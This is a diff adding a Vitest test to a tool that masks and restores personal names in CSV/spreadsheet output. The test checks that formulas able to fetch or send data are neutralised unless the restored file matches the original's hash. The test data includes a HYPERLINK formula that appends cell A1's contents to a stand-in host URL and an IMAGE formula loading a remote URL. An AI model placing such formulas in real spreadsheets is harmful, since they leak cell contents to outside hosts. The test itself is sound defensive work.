@@ -3,6 +3,7 @@ import { join } from 'node:path';
 import { Readable } from 'node:stream';
 import iconv from 'iconv-lite';
 import { expect, test } from 'vitest';
+import { sha256 } from '#main/base/sha256.ts';
 import { temporaryFolder } from '#tests/helpers/temporary-folder.ts';
 import { markOn } from '#tests/helpers/xlsx-fixtures.ts';
 import { writeRestoredTable, writeTableOutput } from '../output/write-output.ts';
@@ -139,6 +140,37 @@ test('the apostrophe before a pseudonym that looks like a formula goes with it, 
   const returned = await open(copy.split(',').reverse().join(','));
   await writeRestoredTable(returned, restored, mappings, { csvStarts });
   expect(await readFile(restored, 'utf8')).toBe(source.split(',').reverse().join(','));
+});
+
+test('formulas that can load or send something come back only in the very file that left', async () => {
+  const folder = await temporaryFolder();
+  const cells = [
+    '张三',
+    '=1+1',
+    '=HYPERLINK("https://a.example/?n="&A1,"张三")',
+    '=IMAGE("https://a.example/b")',
+  ];
+  const source = cells.map((text) => `"${text.replaceAll('"', '""')}"`).join(',');
+  const table = await open(source);
+  const marks = [
+    markOn(table.book, 'A1', '张三', '【甲】'),
+    markOn(table.book, 'B1', '=1+1', '【乙】'),
+    markOn(table.book, 'C1', '张三', '【甲】'),
+  ];
+  await writeTableOutput(table, join(folder, 'masked'), marks, 'csv', true);
+  const copy = await readFile(join(folder, 'masked'), 'utf8');
+  expect(copy).toContain(`"'=HYPERLINK(`);
+  const restored = async (name: string, returned: string) => {
+    const options = { csvStarts: { '【甲】': [0, 36] }, sourceHashes: [sha256(source)] };
+    const mappings = { '【甲】': '张三', '【乙】': '=1+1' };
+    const { removed } = await writeRestoredTable(await open(returned), join(folder, name), mappings, options);
+    return { removed, text: await readFile(join(folder, name), 'utf8') };
+  };
+  expect(await restored('same', copy)).toEqual({ text: source });
+  expect(await restored('edited', copy.replace('a.example/b', 'b.example/b'))).toEqual({
+    text: source.replace('a.example/b', 'b.example/b').replaceAll('"=', `"'=`),
+    removed: [expect.stringContaining('公式')],
+  });
 });
 
 test('a value that is put in never makes a formula of its field', async () => {
